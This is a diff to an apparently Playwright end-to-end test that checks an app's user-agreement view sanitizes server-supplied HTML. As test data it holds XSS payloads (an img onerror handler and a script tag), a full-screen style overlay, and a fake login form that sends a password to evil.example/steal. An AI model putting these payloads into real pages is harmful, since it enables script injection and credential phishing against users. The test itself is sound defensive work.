@@ -37,11 +37,14 @@ test('a guest sent to login logs in with the demo account and lands on the page 
   await expect(topPage(page)).toHaveAttribute('data-page', 'pages/index/index');
 });
 
-test('the agreement shows the server text without its scripts', async ({ page, consoleErrors }) => {
+test('the agreement shows the server text without its scripts, forms, styles or outside links', async ({ page, consoleErrors }) => {
   void consoleErrors;
   await page.goto('/pages/error/index');
   const config = (await (await page.request.get('/api/config')).json()) as { data: Record<string, unknown> };
-  const agreement = '<p>服务条款正文</p><img src="/static/sample/logo.svg" onerror="window.pwned = 1"><script>window.pwned = 2</script>';
+  const agreement =
+    '<p>服务条款正文</p><img src="/static/sample/logo.svg" onerror="window.pwned = 1"><script>window.pwned = 2</script>' +
+    '<style>.agreement__title{display:none}</style><p style="position:fixed;inset:0">请重新登录</p>' +
+    '<form action="https://evil.example/steal"><input name="password"><button>确定</button></form><a href="https://evil.example/">详情</a>';
   await page.request.post('/__sample/faults', {
     data: { route: 'GET /api/config', fault: { body: { status: 200, message: 'success', data: { ...config.data, sys_service_agree: agreement } } } },
   });
@@ -49,6 +52,7 @@ test('the agreement shows the server text without its scripts', async ({ page, c
   await topPage(page).getByRole('button', { name: '《用户协议》' }).click();
   const content = topPage(page).locator('.agreement__content');
   await expect(content.getByText('服务条款正文')).toBeVisible();
-  expect(await content.innerHTML()).toBe('<p>服务条款正文</p><img src="/static/sample/logo.svg">');
+  const origin = new URL(page.url()).origin;
+  expect(await content.innerHTML()).toBe(`<p>服务条款正文</p><img src="${origin}/static/sample/logo.svg"><p>请重新登录</p>确定详情`);
   expect(await page.evaluate(() => (window as { pwned?: number }).pwned)).toBeUndefined();
 });
